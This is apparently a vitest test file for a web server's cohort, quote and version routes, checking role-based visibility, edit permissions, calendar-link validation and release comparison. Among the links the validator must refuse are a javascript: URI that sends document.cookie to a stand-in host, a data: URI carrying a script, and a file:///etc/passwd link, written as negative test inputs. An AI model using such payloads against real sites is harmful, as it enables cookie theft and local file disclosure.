/*
 * Checks the cohort, quote and version routes by injecting requests into one server, which the
 * whole file shares with a member, a host and an administrator. Changes stay in place from block
 * to block: the PATCH tests rewrite beta and gamma, and the last block adds two cohorts in its own
 * beforeAll. The blocks therefore rely on running in the order written, since the first one
 * expects the administrator to see exactly three cohorts.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  buildTestServer,
  createMember,
  ensureCohort,
  type CreatedMember,
  type TestServer,
} from './helpers';

let server: TestServer;
let member: CreatedMember;
let host: CreatedMember;
let admin: CreatedMember;

// The three cohorts differ in who is attached: alpha has the member and the host in it, beta has
// just its host, and gamma has nobody. The expectations on visibility, editing and names below
// build on these differences.
beforeAll(async () => {
  server = await buildTestServer();
  for (const id of ['alpha', 'beta', 'gamma'])
    ensureCohort(server.app, id, { calendar: `https://cal.example.org/${id}` });
  member = await createMember(server.app, { cohorts: ['alpha'] });
  host = await createMember(server.app, { cohorts: ['alpha'], hosts: ['beta'] });
  admin = await createMember(server.app, { admin: true });
});
afterAll(() => server.close());

/**
 * Keeps the order of the answer, so the comparisons with toEqual below also check the order of the
 * cohorts.
 */
const cohortIds = async (who: CreatedMember) =>
  (await server.app.inject({ method: 'GET', url: '/cohorts/', headers: who.headers }))
    .json<{ cohorts: { id: string }[] }>()
    .cohorts.map((c) => c.id);

/**
 * Returns the whole response without checking its status, so that accepted and refused edits can
 * both go through it.
 */
const patchCohort = (who: CreatedMember, id: string, payload: object) =>
  server.app.inject({ method: 'PATCH', url: `/cohorts/${id}`, headers: who.headers, payload });

describe('GET /cohorts/', () => {
  // The callers are wrapped in functions because this table is built while tests are collected,
  // before beforeAll has assigned them. A bare `member` here would be undefined.
  it.each([
    { name: 'a member sees the cohorts they belong to', who: () => member, ids: ['alpha'] },
    { name: 'a host also sees the cohorts they host', who: () => host, ids: ['alpha', 'beta'] },
    { name: 'an administrator sees all', who: () => admin, ids: ['alpha', 'beta', 'gamma'] },
  ])('$name', async ({ who, ids }) => {
    expect(await cohortIds(who())).toEqual(ids);
  });

  it('writes every key of a cohort', async () => {
    const res = await server.app.inject({
      method: 'GET',
      url: '/cohorts/',
      headers: member.headers,
    });
    // An exact match: a key added to the answer fails this test just as a missing one does.
    expect(res.json()).toEqual({
      cohorts: [
        {
          id: 'alpha',
          name: 'Cohort alpha',
          description: '',
          calendar: 'https://cal.example.org/alpha',
          active: true,
        },
      ],
    });
  });
});

describe('PATCH /cohorts/{id}', () => {
  it('lets a host change the calendar of their cohort, and nothing else', async () => {
    // Every field is sent with a value other than the stored one, so a field that wrongly got
    // through would show in the answer. The surplus fields are dropped silently; the request still
    // succeeds with 200.
    const res = await patchCohort(host, 'beta', {
      id: 'beta',
      name: 'Renamed',
      description: 'New',
      calendar: 'https://cal.example.org/new?week=1',
      active: false,
    });
    expect(res.statusCode).toBe(200);
    expect(res.json()).toEqual({
      id: 'beta',
      name: 'Cohort beta',
      description: '',
      calendar: 'https://cal.example.org/new?week=1',
      active: true,
    });
  });

  it.each(['webcal://cal.example.org/team.ics', 'http://cal.example.org/team', 'HTTPS://x.org/'])(
    'takes the calendar link %s',
    async (calendar) => {
      const res = await patchCohort(host, 'beta', { calendar });
      expect([res.statusCode, res.json<{ calendar: string }>().calendar]).toEqual([200, calendar]);
    },
  );

  it('lets an administrator change the whole cohort but its id', async () => {
    // The id in the body is ignored in favour of the one in the path, and an empty calendar is
    // accepted as having no link. Gamma stays renamed and inactive for the rest of the file.
    const res = await patchCohort(admin, 'gamma', {
      id: 'other',
      name: 'Gamma',
      description: 'Third',
      calendar: '',
      active: false,
    });
    expect(res.json()).toEqual({
      id: 'gamma',
      name: 'Gamma',
      description: 'Third',
      calendar: '',
      active: false,
    });
  });

  // A 403 stands for a caller who may not edit the cohort, a 400 for a link that is not accepted
  // and a 404 for an id that does not exist. Some of the bad links are sent by the administrator,
  // which shows that the link rules hold for that role too.
  it.each([
    {
      name: 'a member editing a cohort they only belong to',
      who: () => member,
      id: 'alpha',
      body: { calendar: 'https://x.example.org/' },
      status: 403,
    },
    {
      name: 'a host editing another cohort’s calendar',
      // This host belongs to alpha but hosts beta, so membership alone must not grant the right to
      // edit.
      who: () => host,
      id: 'alpha',
      body: { calendar: 'https://x.example.org/' },
      status: 403,
    },
    {
      name: 'a calendar link with a fragment',
      who: () => host,
      id: 'beta',
      body: { calendar: 'https://x.example.org/#top' },
      status: 400,
    },
    {
      name: 'a relative calendar link',
      who: () => host,
      id: 'beta',
      body: { calendar: '/calendar' },
      status: 400,
    },
    {
      name: 'a calendar link that is no URI',
      who: () => admin,
      id: 'beta',
      body: { calendar: 'next tuesday' },
      status: 400,
    },
    {
      name: 'a script as a calendar link',
      who: () => host,
      id: 'beta',
      body: { calendar: 'javascript:fetch("//evil.example/"+document.cookie)' },
      status: 400,
    },
    {
      name: 'a data link as a calendar link',
      who: () => host,
      id: 'beta',
      body: { calendar: 'data:text/html,<script>alert(1)</script>' },
      status: 400,
    },
    {
      name: 'a file link as a calendar link',
      who: () => admin,
      id: 'beta',
      body: { calendar: 'file:///etc/passwd' },
      status: 400,
    },
    {
      name: 'an unknown cohort',
      // An empty calendar is a valid value, as the administrator's edit of gamma shows, so the 404
      // can come from the id alone.
      who: () => admin,
      id: 'nope',
      body: { calendar: '' },
      status: 404,
    },
  ])('refuses $name', async ({ who, id, body, status }) => {
    // The snapshot is taken as the administrator, who sees all cohorts, so a refused edit that
    // still changed some cohort would be noticed.
    const before = await server.app.inject({
      method: 'GET',
      url: '/cohorts/',
      headers: admin.headers,
    });
    const res = await patchCohort(who(), id, body);
    expect(res.statusCode).toBe(status);
    expect(res.json()).toEqual({ error: expect.any(String) as unknown });
    const after = await server.app.inject({
      method: 'GET',
      url: '/cohorts/',
      headers: admin.headers,
    });
    expect(after.json()).toEqual(before.json());
  });
});

describe('GET /quotes/all', () => {
  it('answers the approved quotes only', async () => {
    // Rows go straight into the table, which lets the test set the approved flag itself. The
    // stored 1 must come out as true, and submitted_by as submittedBy.
    const insert = server.app.db.prepare(
      'INSERT INTO quotes (id, submitted_by, content, author, approved) VALUES (?, ?, ?, ?, ?)',
    );
    insert.run('q1', 'u1', 'Be kind.', 'Anon', 1);
    insert.run('q2', 'u2', 'Not yet.', 'Someone', 0);
    const res = await server.app.inject({
      method: 'GET',
      url: '/quotes/all',
      headers: member.headers,
    });
    expect(res.json()).toEqual({
      quotes: [
        { id: 'q1', submittedBy: 'u1', content: 'Be kind.', author: 'Anon', approved: true },
      ],
    });
  });
});

describe('POST /version/', () => {
  // releases.json: beta/android latest 1.0.0 build 1, minimum 1.0.0 build 1
  it.each([
    { name: 'the latest release', version: '1.0.0', build: '1', available: false, required: false },
    { name: 'a newer release', version: '1.2.0', build: '7', available: false, required: false },
    { name: 'an older build', version: '1.0.0', build: '0', available: true, required: true },
    { name: 'an older version', version: '0.9.12', build: '40', available: true, required: true },
    {
      name: 'a version given as null',
      version: null,
      build: null,
      available: true,
      required: true,
    },
  ])('answers $name', async ({ version, build, available, required }) => {
    // The version is compared before the build: 0.9.12 build 40 is older than 1.0.0 build 1
    // although 40 is above 1. With equal versions the build decides, so 1.0.0 build 0 is outdated.
    // Latest and minimum are the same release here, which is why available and required agree in
    // each row.
    const res = await server.app.inject({
      method: 'POST',
      url: '/version/',
      headers: member.headers,
      payload: { version, build, channel: 'beta', platform: 'android' },
    });
    expect(res.json()).toMatchObject({
      updateAvailable: available,
      updateRequired: required,
      version: { version: { version: '1.0.0', build: '1' } },
    });
  });

  it('answers an unknown channel with no update', async () => {
    // Version 0.0.1 would need an update on the beta channel, so the two false values result from
    // the unknown channel.
    const res = await server.app.inject({
      method: 'POST',
      url: '/version/',
      headers: member.headers,
      payload: { version: '0.0.1', build: '1', channel: 'nightly', platform: 'android' },
    });
    expect(res.json()).toMatchObject({ updateAvailable: false, updateRequired: false });
  });
});

describe('GET /cohorts/names', () => {
  // Runs when this block starts, after the tests above. Epsilon is inactive and has a host but no
  // ordinary member, so its name appearing shows that hosting counts and that inactive cohorts are
  // included.
  beforeAll(async () => {
    ensureCohort(server.app, 'delta', { calendar: 'https://cal.example.org/delta' });
    ensureCohort(server.app, 'epsilon', { active: false });
    await createMember(server.app, { cohorts: ['delta'], hidden: true });
    await createMember(server.app, { hosts: ['epsilon'] });
  });

  // Takes plain headers instead of a member so that the last test can send none.
  const names = (headers: Record<string, string>) =>
    server.app.inject({ method: 'GET', url: '/cohorts/names', headers });

  // The expected list is the same for all three roles. Even the administrator, who sees gamma
  // under /cohorts/, does not get it here.
  it.each([
    { name: 'a member', who: () => member },
    { name: 'a host', who: () => host },
    { name: 'an administrator', who: () => admin },
  ])(
    'gives $name the names of every listed member’s cohorts, and nothing more',
    async ({ who }) => {
      const res = await names(who().headers);
      expect(res.statusCode).toBe(200);
      // no description, calendar or state; a cohort no listed member is in (gamma, and delta whose
      // only member is hidden) is not named at all
      expect(res.json()).toEqual({
        cohorts: [
          { id: 'alpha', name: 'Cohort alpha' },
          { id: 'beta', name: 'Cohort beta' },
          { id: 'epsilon', name: 'Cohort epsilon' },
        ],
      });
    },
  );

  it('answers no one who is not signed in', async () => {
    const res = await names({});
    expect(res.statusCode).toBe(401);
    // The error must be the sole key, so no names can slip out beside it.
    expect(Object.keys(res.json<object>())).toEqual(['error']);
  });
});
